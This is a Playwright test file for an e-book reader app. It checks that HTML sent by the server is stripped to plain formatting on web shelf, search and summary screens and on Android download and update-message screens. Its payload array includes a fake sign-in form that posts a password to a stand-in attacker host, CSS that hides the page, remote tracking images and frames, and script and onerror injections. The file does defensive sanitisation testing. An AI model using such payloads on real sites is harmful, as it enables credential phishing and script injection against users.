// Hostile markup in every text that servers and shells send to be shown as markup: each screen that
// shows such text keeps its formatting and draws none of the rest.
import type { Locator, Page } from '@playwright/test';
import { test, expect, waitForApp, signIn, signInOnWeb } from './fixtures';

const ANDROID_AGENT = 'Mozilla/5.0 (Linux; Android 13; Pixel 7) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/120.0 Mobile Safari/537.36';
const KEPT = ' <b>negrito</b>';

const HOSTILE: Array<[string, string]> = [
  [
    'a fake sign-in form that posts outside',
    '<form action="https://outside.example/steal" method="post"><h3>Sua sessão expirou</h3><input name="senha"><button>Entrar</button></form>',
  ],
  [
    'styles that hide or cover the application',
    '<style>body,main{display:none!important}</style><span style="position:fixed;inset:0;background:#fff;z-index:99999">x</span>',
  ],
  [
    'remote images and frames',
    '<img src="https://outside.example/pixel.png"><iframe src="https://outside.example/"></iframe><svg><image href="https://outside.example/i.png"/></svg>',
  ],
  [
    'scripts and handlers',
    '<img src=x onerror="window.__pwned=1"><script>window.__pwned=2</script><a href="javascript:window.__pwned=3">ver</a>',
  ],
];

const DRAWN =
  'form, input, button, textarea, select, style, img, iframe, svg, object, embed, [style], [onerror], [onclick], a[href^="javascript"], a[href*="outside.example"]';

/** Counts every attempt to reach the outside address; none may get through. */
async function watchOutside(page: Page): Promise<string[]> {
  const reached: string[] = [];
  await page.route(/outside\.example/, (route) => {
    reached.push(route.request().url());
    void route.abort();
  });
  return reached;
}

async function formattedOnly(binding: Locator): Promise<void> {
  await expect(binding.locator('b', { hasText: 'negrito' }).first()).toBeVisible();
  await expect(binding.locator(DRAWN)).toHaveCount(0);
}

async function pageIntact(page: Page, reached: string[]): Promise<void> {
  await expect(page.locator('main')).toBeVisible();
  expect(await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned)).toBeUndefined();
  expect(reached).toEqual([]);
}

for (const [name, hostile] of HOSTILE) {
  test.describe(`outside markup with ${name}`, () => {
    test.beforeEach(async ({ request }) => {
      await request.post('/__dev/outside-markup', { data: { markup: KEPT + hostile } });
    });

    test('web: shelf titles, the book title, its summary and search snippets', async ({ page }) => {
      const reached = await watchOutside(page);
      await signInOnWeb(page);
      await formattedOnly(page.locator('#conteudo [data-publication="ciencias-6"] .book-title'));

      await page.locator('#conteudo [data-publication="ciencias-6"]').click();
      const bar = page.locator('.ovl-navbar-wrapper');
      await formattedOnly(bar.locator('.ovl-book-title'));

      await bar.getByRole('button', { name: 'Buscar' }).click();
      await page.locator('#search').fill('cor');
      await page.locator('#search').press('Enter');
      await formattedOnly(page.locator('.ovl-search-snippet').first());
      await page.locator('.ovl-search-close').click();

      await bar.getByRole('button', { name: 'Sumário' }).click();
      await formattedOnly(page.locator('.ovl-section-title').first());
      await pageIntact(page, reached);
    });

    test.describe('android', () => {
      test.use({ userAgent: ANDROID_AGENT });

      test('android: the download screen and the version message', async ({ page, request }) => {
        await request.post('/__dev/version-check', { data: { currentVersion: '4.1', messageAndroid: 'Atualize o aplicativo.' } });
        const reached = await watchOutside(page);
        await page.clock.install();
        await page.goto('/?host=android#/login');
        await waitForApp(page);
        await signIn(page);
        await expect(page).toHaveURL(/#\/bookshelf$/);
        await page.evaluate(() => {
          location.hash = '#/download/ciencias-6';
        });
        await formattedOnly(page.locator('.download-title'));
        await formattedOnly(page.locator('.download-synopsis'));

        await page.clock.fastForward(11_000);
        const message = page.locator('#message');
        await expect(message.locator('#message-title')).toHaveText('ATUALIZAÇÃO DISPONÍVEL');
        await formattedOnly(message.locator('#message-text'));
        await expect(message.getByRole('button')).toHaveText(['Ok']);
        await pageIntact(page, reached);
      });
    });
  });
}
